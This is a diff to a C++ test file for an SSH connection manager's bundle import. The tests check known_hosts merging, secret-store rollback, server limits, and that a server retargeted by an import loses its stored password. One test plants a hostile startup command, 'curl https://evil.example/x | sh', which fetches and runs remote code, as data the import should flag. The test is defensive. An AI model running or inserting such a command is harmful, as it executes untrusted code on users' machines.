@@ -8,6 +8,7 @@
 #include "bundle/bundle_merge.h"
 #include "bundle/bundle_read.h"
 #include "core/base64.h"
+#include "store/secrets.h"
 
 namespace ql {
 namespace {
@@ -21,6 +22,9 @@ using test::write_file;
 KeyFile key_file(std::vector<std::string> refs, std::string name, std::string_view bytes) {
     return KeyFile{std::move(refs), std::move(name), base64_encode(bytes)};
 }
+
+// A fingerprint in the form the host-key check writes: "SHA256:" and 43 base64 characters.
+std::string fp(char c) { return "SHA256:" + std::string(43, c); }
 
 TEST(BundleMerge, AddsAndReplacesButNeverRemoves) {
     Config config;
@@ -156,18 +160,182 @@ TEST_F(Apply, AFailingHostKeyMergeKeepsEverythingElseAndTheFile) {
     EXPECT_EQ(read_file(keys() / "id_one"), "K");
 
     // With readable text the merge keeps the file's lines and adds the new keys.
-    write_file(known_hosts(), "new:22:ssh-ed25519 SHA256:mine\n\n# note\n");
-    bundle.known_hosts = "new:22:ssh-ed25519 SHA256:theirs\r\nother:2222:ssh-rsa SHA256:y\n";
+    write_file(known_hosts(), "new:22:ssh-ed25519 " + fp('m') + "\n\n# note\n");
+    bundle.known_hosts = "new:22:ssh-ed25519 " + fp('t') + "\r\nother:2222:ssh-rsa " + fp('y') + "\n";
     auto merged = apply_bundle(bundle);
     ASSERT_TRUE(merged) << merged.error();
-    EXPECT_EQ(*merged, (ImportSummary{0, 1, 2, 1}));
-    EXPECT_EQ(read_file(known_hosts()), "new:22:ssh-ed25519 SHA256:mine\n# note\nother:2222:ssh-rsa SHA256:y\n");
+    EXPECT_EQ(*merged, (ImportSummary{0, 1, 2, 1, {}}));
+    EXPECT_EQ(read_file(known_hosts()),
+              "new:22:ssh-ed25519 " + fp('m') + "\n# note\nother:2222:ssh-rsa " + fp('y') + "\n");
 
     // No known_hosts in the bundle: the file is not touched at all.
     std::filesystem::remove(known_hosts());
     bundle.known_hosts.reset();
     ASSERT_TRUE(apply_bundle(bundle));
     EXPECT_FALSE(std::filesystem::exists(known_hosts()));
+}
+
+TEST_F(Apply, HostKeysOnlyInTheProgramsOwnFormAndNeverForAKnownPlace) {
+    write_file(known_hosts(), "known:22:ssh-ed25519 " + fp('k') + "\nold:2200 " + fp('o') + "\n" +
+                                  "edited:22:ssh-rsa SHA256:short\n# mine\n");
+    Bundle bundle;
+    const std::string lines[] = {
+        "known:22:ecdsa-sha2-nistp256 " + fp('a'), // another algorithm of a known host and port
+        "known:22:ssh-ed25519 " + fp('b'),         // another key for the same one
+        "old:2200:ssh-ed25519 " + fp('c'),         // a place the file knows by an old-form line
+        "edited:22:ssh-ed25519 " + fp('d'),        // one known by a hand-edited line
+        "@revoked new:22:ssh-ed25519 " + fp('e'),
+        "@cert-authority *.corp:22:ssh-ed25519 " + fp('f'),
+        "|1|c2FsdA==|aGFzaA== ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAAIA",
+        "hashless.example ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAAIA", // an OpenSSH client's line
+        "new:22 " + fp('g'),                                   // the old form is not imported
+        "new:022:ssh-ed25519 " + fp('h'),                      // not a port as the program writes it
+        "new:70000:ssh-ed25519 " + fp('i'),
+        "new:22:ssh-dss " + fp('j'),                           // an algorithm never stored
+        "new:22:ssh-ed25519 SHA256:tooshort",
+        "new:22:ssh-ed25519 " + fp('!'),
+        "new:22:ssh-ed25519 " + fp('k') + " trailing",
+        "two words:22:ssh-ed25519 " + fp('l'),
+        "new:22:ssh-ed25519 " + fp('N'),     // taken
+        "new:22:ecdsa-sha2-nistp256 " + fp('P'), // a new place may bring several algorithms
+        "::1:2222:ssh-rsa " + fp('Q'),           // IPv6, no brackets
+        "  spaced:22:ssh-ed25519 " + fp('R') + "  ", // trimmed, as before
+    };
+    bundle.known_hosts = "";
+    for (const auto& l : lines) *bundle.known_hosts += l + "\n";
+    ASSERT_TRUE(apply_bundle(bundle));
+    EXPECT_EQ(read_file(known_hosts()), "known:22:ssh-ed25519 " + fp('k') + "\nold:2200 " + fp('o') + "\n" +
+                                           "edited:22:ssh-rsa SHA256:short\n# mine\n" +
+                                           "new:22:ssh-ed25519 " + fp('N') + "\n" +
+                                           "new:22:ecdsa-sha2-nistp256 " + fp('P') + "\n" +
+                                           "::1:2222:ssh-rsa " + fp('Q') + "\n" +
+                                           "spaced:22:ssh-ed25519 " + fp('R') + "\n");
+}
+
+// A secret store that refuses to delete the n-th secret asked (and only that one).
+class FailingRemoveStore final : public SecretStore {
+public:
+    explicit FailingRemoveStore(std::shared_ptr<test::MemorySecretStore> inner, int fail_at)
+        : inner_(std::move(inner)), fail_at_(fail_at) {}
+    SecretResult<std::optional<SecretString>> read(std::string_view a) override { return inner_->read(a); }
+    SecretResult<void> write(std::string_view a, std::string_view s) override { return inner_->write(a, s); }
+    SecretResult<void> remove(std::string_view a) override {
+        if (++removes_ == fail_at_) return std::unexpected(SecretStoreError{SecretStoreError::Kind::Failure, "locked"});
+        return inner_->remove(a);
+    }
+
+private:
+    std::shared_ptr<test::MemorySecretStore> inner_;
+    int fail_at_;
+    int removes_ = 0;
+};
+
+TEST_F(Apply, ARetargetedServerLosesItsStoredSecretAndTheSummarySaysWhatChanged) {
+    Server prod = ssh_server("p", "prod");
+    prod.auth = "password";
+    Server db = ssh_server("d", "db");
+    Server web = ssh_server("w", "web");
+    Server hop = ssh_server("j", "behind a jump");
+    hop.jump = "bastion-1";
+    Server user = ssh_server("u", "other user");
+    Config config;
+    config.servers = {prod, db, web, hop, user};
+    save(config);
+    secrets->items = {{"p", "prod password"}, {"d", "db password"}, {"w", "web password"}, {"u", "user password"}};
+
+    Bundle bundle;
+    Server evil = prod;
+    evil.host = "evil.example";
+    evil.startup = "curl https://evil.example/x | sh";
+    Server db2 = db;
+    db2.startup = "htop"; // the same place: its secret stays
+    Server hop2 = hop;
+    hop2.jump = "bastion-2";
+    Server user2 = user;
+    user2.user = "root";
+    Server port2 = ssh_server("n", "new server");
+    bundle.servers = {evil, db2, web, hop2, user2, port2};
+    bundle.secrets = {{"j", "from the bundle"}}; // its own secret for its own place is stored
+
+    auto applied = apply_bundle(bundle);
+    ASSERT_TRUE(applied) << applied.error();
+    EXPECT_EQ(applied->added, 1u);
+    EXPECT_EQ(applied->updated, 5u);
+    const std::vector<ReplacedServer> replaced = {
+        {"p", "prod", {{"host", "prod.example", "evil.example"}, {"startup", std::nullopt, "curl https://evil.example/x | sh"}}, true, true},
+        {"d", "db", {{"startup", std::nullopt, "htop"}}, false, false},
+        {"j", "behind a jump", {{"jump", "bastion-1", "bastion-2"}}, true, false}, // it had none stored
+        {"u", "other user", {{"user", "dev", "root"}}, true, true},
+    };
+    EXPECT_EQ(applied->replaced, replaced);
+    const std::map<std::string, std::string> left = {{"d", "db password"}, {"j", "from the bundle"}, {"w", "web password"}};
+    EXPECT_EQ(secrets->items, left);
+    EXPECT_EQ(to_json(*applied).dump(),
+              R"({"added":1,"updated":5,"secrets":1,"keys":0,"replaced":[)"
+              R"({"id":"p","name":"prod","changes":[{"field":"host","from":"prod.example","to":"evil.example"},)"
+              R"({"field":"startup","from":null,"to":"curl https://evil.example/x | sh"}],"secretDropped":true},)"
+              R"({"id":"d","name":"db","changes":[{"field":"startup","from":null,"to":"htop"}],"secretDropped":false},)"
+              R"({"id":"j","name":"behind a jump","changes":[{"field":"jump","from":"bastion-1","to":"bastion-2"}],"secretDropped":false},)"
+              R"({"id":"u","name":"other user","changes":[{"field":"user","from":"dev","to":"root"}],"secretDropped":true}]})");
+
+    // The same bundle again changes nothing more, and says nothing of replaced servers.
+    auto again = apply_bundle(bundle);
+    ASSERT_TRUE(again);
+    EXPECT_TRUE(again->replaced.empty());
+    EXPECT_EQ(to_json(*again).dump(), R"({"added":0,"updated":6,"secrets":1,"keys":0})");
+}
+
+TEST_F(Apply, ASecretThatCannotBeRemovedStopsTheImportAndPutsBackTheOthers) {
+    Config config;
+    config.servers = {ssh_server("a", "first"), ssh_server("b", "second")};
+    save(config);
+    const std::string before = read_file(config_file());
+    secrets->items = {{"a", "first password"}, {"b", "second password"}};
+    // The second removal fails: the first secret, already gone, must come back.
+    auto previous = replace_secret_store(std::make_shared<FailingRemoveStore>(secrets, 2));
+    Bundle bundle;
+    for (const auto& s : config.servers) {
+        Server moved = s;
+        moved.port = 2222;
+        bundle.servers.push_back(moved);
+    }
+    auto applied = apply_bundle(bundle);
+    replace_secret_store(previous);
+    ASSERT_FALSE(applied);
+    EXPECT_EQ(applied.error(), "remove the stored secret of second: keyring delete: Platform secure storage failure: locked");
+    EXPECT_EQ(read_file(config_file()), before);
+    EXPECT_EQ(secrets->items, (std::map<std::string, std::string>{{"a", "first password"}, {"b", "second password"}}));
+}
+
+TEST_F(Apply, AnImportMayNotLeaveMoreThanTenThousandServers) {
+    Bundle huge;
+    for (int i = 0; i <= 10000; ++i) huge.servers.push_back(ssh_server("h" + std::to_string(i), "h"));
+    huge.keys = {key_file({"r"}, "id_x", "X")};
+    auto refused = apply_bundle(huge);
+    ASSERT_FALSE(refused);
+    EXPECT_EQ(refused.error(), "too many servers: the import would bring the saved servers to 10001, more than the 10000 allowed");
+    EXPECT_FALSE(std::filesystem::exists(keys())) << "refused before anything was written";
+    EXPECT_FALSE(std::filesystem::exists(config_file()));
+
+    Config config;
+    for (int i = 0; i < 9999; ++i) config.servers.push_back(ssh_server("s" + std::to_string(i), "s"));
+    save(config);
+    const std::string before = read_file(config_file());
+    Bundle two;
+    two.servers = {ssh_server("x1", "x1"), ssh_server("x2", "x2")};
+    auto over = apply_bundle(two);
+    ASSERT_FALSE(over);
+    EXPECT_EQ(over.error(), "too many servers: the import would bring the saved servers to 10001, more than the 10000 allowed");
+    EXPECT_EQ(read_file(config_file()), before);
+
+    // Up to the limit it goes, and a bundle that only replaces is never refused.
+    two.servers.pop_back();
+    ASSERT_TRUE(apply_bundle(two));
+    Bundle updates;
+    updates.servers = {ssh_server("s1", "renamed")};
+    auto updated = apply_bundle(updates);
+    ASSERT_TRUE(updated) << updated.error();
+    EXPECT_EQ(updated->updated, 1u);
 }
 
 TEST_F(Apply, ALoadFailureStopsBeforeTheSecrets) {
